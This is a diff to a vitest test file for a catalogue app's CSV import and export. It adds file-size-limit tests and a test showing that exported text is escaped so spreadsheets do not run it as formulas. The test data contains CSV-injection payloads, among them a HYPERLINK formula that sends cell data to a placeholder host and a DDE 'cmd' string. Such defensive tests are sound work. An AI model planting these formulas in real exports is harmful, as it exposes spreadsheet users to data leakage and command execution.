@@ -1,4 +1,6 @@
 // @vitest-environment node
+import fs from 'node:fs';
+import path from 'node:path';
 import { afterEach, describe, expect, it } from 'vitest';
 import { tablenames } from '../src/data/schema';
 import { emptyCatalogue, generateCatalogue, upsertRows } from './app';
@@ -6,6 +8,7 @@ import { openCentreDb, type CentreDb } from './db';
 import { exportCatalogue, tableCsv } from './export';
 import { importFolder, runAfterChange, type ImportResult } from './import';
 import { berufeHeader, first, folder, removeTemps, second, tempDir } from './import-fixtures';
+import { fileLimits } from './textfile';
 import { catalogueState } from './version';
 
 afterEach(removeTemps);
@@ -115,6 +118,62 @@ describe('import', () => {
   });
 });
 
+it('refuses a file past its size before reading it', async () => {
+  const db = openCentreDb(undefined, emptyCatalogue);
+  const { problems } = await importFolder(db, folder(first), undefined, { ...fileLimits, fileBytes: 200 });
+  expect(problems).toContainEqual({
+    file: 'base_adressen.csv',
+    line: 0,
+    column: 0,
+    message: 'the file is larger than 200 bytes (253 bytes)',
+  });
+  expect(catalogueState(db).version).toBe(1);
+});
+
+it('exports texts a spreadsheet would run as formulas behind an apostrophe, and imports them unchanged', async () => {
+  const db = openCentreDb(undefined, emptyCatalogue);
+  await apply(db, first);
+  const names = [
+    '=HYPERLINK("http://example.invalid/?"&A1,"click")',
+    "+cmd|' /C calc'!A0",
+    '-2+3',
+    '@SUM(A1:A9)',
+    '\tTabulator AG',
+    '\rWagenrücklauf GmbH',
+    "'=schon geschützt",
+    "''+zwei Apostrophe",
+    "'Apostroph am Anfang",
+    "'",
+    'Gärtnerei Rosen AG',
+  ];
+  upsertRows(
+    db,
+    'base_adressen',
+    names.map((Firma, i) => ({ Nr: 100 + i, Firma, Lat: -47.5 })),
+  );
+  const dir = tempDir();
+  exportCatalogue(db, dir);
+  const text = fs.readFileSync(path.join(dir, 'base_adressen.csv'), 'utf8');
+  // no field of the file starts with a formula sign; numbers stay numbers
+  const fields = text.split(/[,\n]/).map((f) => f.replace(/^"/, ''));
+  expect(fields.filter((f) => /^[=+@\t\r]/.test(f) || /^-[^\d]/.test(f))).toEqual([]);
+  expect(text).toContain(`,"'=HYPERLINK(""http:`);
+  expect(text).toContain(',-47.5,');
+
+  const other = openCentreDb(undefined, emptyCatalogue);
+  expect((await importFolder(other, dir)).problems).toEqual([]);
+  const firms = (d: CentreDb) =>
+    d.prepare('SELECT Firma FROM base_adressen WHERE Nr >= 100 ORDER BY Nr').pluck().all();
+  expect(firms(other)).toEqual(names);
+  expect(other.prepare('SELECT DISTINCT Lat FROM base_adressen WHERE Nr >= 100').pluck().all()).toEqual([
+    -47.5,
+  ]);
+  // and again: export then import changes nothing
+  const before = snapshot(db);
+  expect((await importFolder(db, dir)).result!.changed).toBe(false);
+  expect(snapshot(db)).toEqual(before);
+});
+
 it('runs the steps after a change in order; a failing one does not stop the next', async () => {
   const lines: string[] = [];
   const steps = [
@@ -196,6 +255,26 @@ describe('files that do not pass', () => {
       ['base_berufe.csv', 3, 2, /never closed/],
     ],
     ['text that is no UTF-8', { 'base_berufe.csv': latin1 }, ['base_berufe.csv', 3, 0, /not UTF-8/]],
+    [
+      'a field past its size',
+      berufe(`10,A,,,,1,2,R\n11,"${'x'.repeat(fileLimits.fieldChars + 1)}",,,,1,2,R\n`),
+      ['base_berufe.csv', 3, 2, /a field longer than 20000 characters/],
+    ],
+    [
+      'a quoted field past the size of a row, over many lines',
+      berufe(`10,A,,,,1,2,R\n11,B,"${'Zeile\n'.repeat(fileLimits.rowChars / 6 + 1)}",,,1,2,R\n`),
+      ['base_berufe.csv', 3, 3, /a row longer than 100000 characters/],
+    ],
+    [
+      'a line past its size',
+      offers(`{"id":101,"Swissdok_VAM_Nr_MD":10,"Lehrbeginn":"${'x'.repeat(fileLimits.lineBytes)}"}`),
+      ['base_lehrstellen.jsonl', 2, 0, /a line longer than 400000 bytes/],
+    ],
+    [
+      'a JSON text past the size of a field',
+      offers(`{"id":101,"Swissdok_VAM_Nr_MD":10,"Lehrbeginn":"${'x'.repeat(fileLimits.fieldChars + 1)}"}`),
+      ['base_lehrstellen.jsonl', 2, 35, /Lehrbeginn: a field longer than 20000 characters/],
+    ],
     [
       'a line that is no JSON object',
       offers('[101, 10]'),
